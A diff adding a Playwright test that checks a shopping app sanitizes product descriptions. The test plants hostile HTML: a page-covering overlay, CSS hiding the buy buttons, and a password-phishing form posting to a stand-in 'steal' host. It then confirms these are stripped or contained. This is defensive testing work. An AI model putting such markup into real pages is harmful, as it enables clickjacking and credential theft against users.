@@ -130,3 +130,57 @@ test('a description holding a script or an onerror attribute stays inert', async
   expect(await content.locator('img').getAttribute('onerror')).toBeNull()
   expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
 })
+
+test('a goods description is held in its block: no cover, no style sheet, no outside form', async ({
+  page,
+  consoleLines,
+}) => {
+  void consoleLines
+  await openApp(page, '/Cart', DEMO_TOKEN)
+  await expect(page.locator('.cart-row')).toHaveCount(3)
+  await page.evaluate(() => {
+    window.demoDb!.goods[0].goods_content =
+      '<p>正文</p>' +
+      '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#f00">覆盖</div>' +
+      '<div class="van-overlay" style="display:block">层</div>' +
+      '<style>.detail-cart,.detail-buy{display:none!important}</style>' +
+      '<form action="https://other.test/steal" method="post"><input type="password" name="p">' +
+      '<button>登录</button></form>' +
+      '<img class="wide" src="x" style="width:100%;position:absolute;top:0">'
+    location.hash = '#/Detail/1'
+  })
+  const content = page.locator('.detail-content')
+  await expect(content).toContainText('正文')
+  expect(await content.locator('style, form, input, button').count()).toBe(0)
+  expect(
+    await page
+      .locator('style')
+      .evaluateAll((s) => s.some((e) => /display:none/.test(e.textContent ?? ''))),
+  ).toBe(false)
+  await expect(content.locator('.cover')).toHaveAttribute(
+    'style',
+    'background-color: rgb(255, 0, 0);',
+  )
+  await expect(content.locator('img.wide')).toHaveAttribute('style', 'width: 100%;')
+  // what an app style would place over the page stays inside the block
+  const block = (await content.boundingBox())!
+  for (const layer of ['.cover', '.van-overlay']) {
+    const box = (await content.locator(layer).boundingBox())!
+    expect(box.y).toBeGreaterThanOrEqual(block.y)
+    expect(box.y + box.height).toBeLessThanOrEqual(block.y + block.height + 0.5)
+  }
+  for (const name of ['加入购物车', '立即购买']) {
+    const button = page.locator('.detail-footer').getByRole('button', { name })
+    await expect(button).toBeVisible()
+    // the button is what a tap at its centre meets
+    const hit = await button.evaluate((el) => {
+      const r = el.getBoundingClientRect()
+      return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2))
+    })
+    expect(hit).toBe(true)
+  }
+  await content.scrollIntoViewIfNeeded()
+  await page.screenshot({ path: 'test-results/contained-description.png' })
+  await page.locator('.detail-footer').getByRole('button', { name: '立即购买' }).click()
+  await expect(page.locator('.spec-picker-submit')).toHaveText('确定')
+})
